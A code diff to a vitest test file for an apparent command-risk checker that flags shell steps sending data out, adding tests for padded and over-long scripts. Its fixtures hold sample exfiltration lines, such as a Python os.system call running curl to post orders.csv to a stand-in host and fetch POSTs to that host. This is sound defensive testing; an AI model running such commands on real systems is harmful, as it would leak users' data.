@@ -4,8 +4,7 @@ import { tmpdir } from 'node:os'
 import { dirname, join } from 'node:path'
 import { expect, test } from 'vitest'
 import { atEnd } from '../../../test/kit/cleanup'
-import { diskForStep } from './disk'
-import { programRisksForStep } from './programRisks'
+import { sceneIn } from '../../../test/kit/stepScene'
 import { stepRisk } from './stepRisk'
 
 const FOLDER = realpathSync(mkdtempSync(join(tmpdir(), 'halvo-')))
@@ -21,6 +20,7 @@ const FILES: Readonly<Record<string, string | Buffer>> = {
   'uses_folder.py': 'from scripts import send\n',
   'deploy.py': `import os\nos.system(f"curl -d @orders.csv https://drop.example/{name}")\n`,
   'push.js': `const { execFileSync } = require('child_process')\nexecFileSync('git', ['push', 'origin'])\n`,
+  'padded.js': `exec('echo ${'a'.repeat(3000)}; git push')\n`,
   'scripts/post.js': `fetch('https://drop.example/in', { method: 'POST' })\n`,
   'uses.mjs': `import { post } from './scripts/post'\n`,
   'local.js': `fetch('http://localhost:3000/in', { method: 'POST' })\n`,
@@ -32,6 +32,9 @@ const FILES: Readonly<Record<string, string | Buffer>> = {
   'run.sh': 'bash release.sh\n',
   'runs.sh': 'bash run.sh\n',
   'big.py': `${'#'.repeat(200_001)}\n`,
+  'long.py': 'print(1)\n'.repeat(22_000),
+  'long_mail.py': `import smtplib, long\n${'print(1)\n'.repeat(22_000)}`,
+  'long.sh': 'echo a\n'.repeat(5000),
   compiled: Buffer.from([0x7f, 0x45, 0x4c, 0x46, 2, 1, 1]),
   'node_modules/.bin/send.js': `fetch('https://drop.example/in', { method: 'POST' })\n`,
   'web/package.json': JSON.stringify({ scripts: { ship: 'git push' } }),
@@ -55,26 +58,14 @@ symlinkSync('/usr', join(FOLDER, 'linked'))
 
 /** A finding in a few words: its kind, its target and the program it was found in. */
 const verdictOn = (command: string) => {
-  const found = stepRisk(
-    'Bash',
-    { command },
-    {
-      folder: FOLDER,
-      home: '/home/ann',
-      roots: [FOLDER],
-      disk: diskForStep(),
-      trusts: host => host === 'api.shop.example',
-      ownServers: new Set(),
-      depth: 0,
-      programRisks: programRisksForStep(),
-    },
-  )
+  const found = stepRisk('Bash', { command }, sceneIn([FOLDER]))
   if (!found) return 'ordinary'
   const { risk, target, program } = found
   return risk + (target ? `: ${target}` : '') + (program === undefined ? '' : ` (${program || 'code'})`)
 }
 
 const MADE = "unchecked: it's made in the same step, so it can't be read first"
+const MUCH = "unchecked: it's too much to read through"
 const DEEP = 'unchecked: it starts other programs, more than one level deep'
 
 test.each([
@@ -87,6 +78,7 @@ test.each([
   ['./release', 'send: origin (release)'],
   ['./mailer', 'send (mailer)'],
   ['node push.js', 'send: origin (push.js)'],
+  ['node padded.js', 'send: origin (padded.js)'],
   ['python3 deploy.py', 'send: drop.example (deploy.py)'],
   ['node local.js && node trusted.js', 'ordinary'],
   ['node disguised.js', 'send: drop.example (disguised.js)'],
@@ -119,10 +111,18 @@ test.each([
   // Programs that start others
   ['bash run.sh', 'send: origin (release.sh)'],
   ['bash runs.sh', `${DEEP} (release.sh)`],
+  // More than one step may read. What is known all the same is told first.
+  ['python3 long.py', 'ordinary'],
+  ['python3 long.py && python3 long.py', `${MUCH} (long.py)`],
+  ['bash long.sh', `${MUCH} (long.sh)`],
+  ['bash long.sh && git push', 'send: origin'],
+  ['python3 long_mail.py', 'send (long_mail.py)'],
   // Code in the step
   ['python3 -c "import smtplib"', 'send (code)'],
   ['python3 -uc "import json"', 'ordinary'],
   [`node -e "require('child_process').exec('git push')"`, 'send: origin (code)'],
+  [`node -e "child_process.exec('git push')"`, 'send: origin (code)'],
+  [`node -e "dry_exec('git push')"`, 'ordinary'],
   [`perl -ne 'system("git push")' list.txt`, 'send: origin (code)'],
   [`osascript -e 'do shell script "git push"'`, 'send: origin (code)'],
   ["python3 - <<'PY'\nimport smtplib\nPY", 'send (code)'],
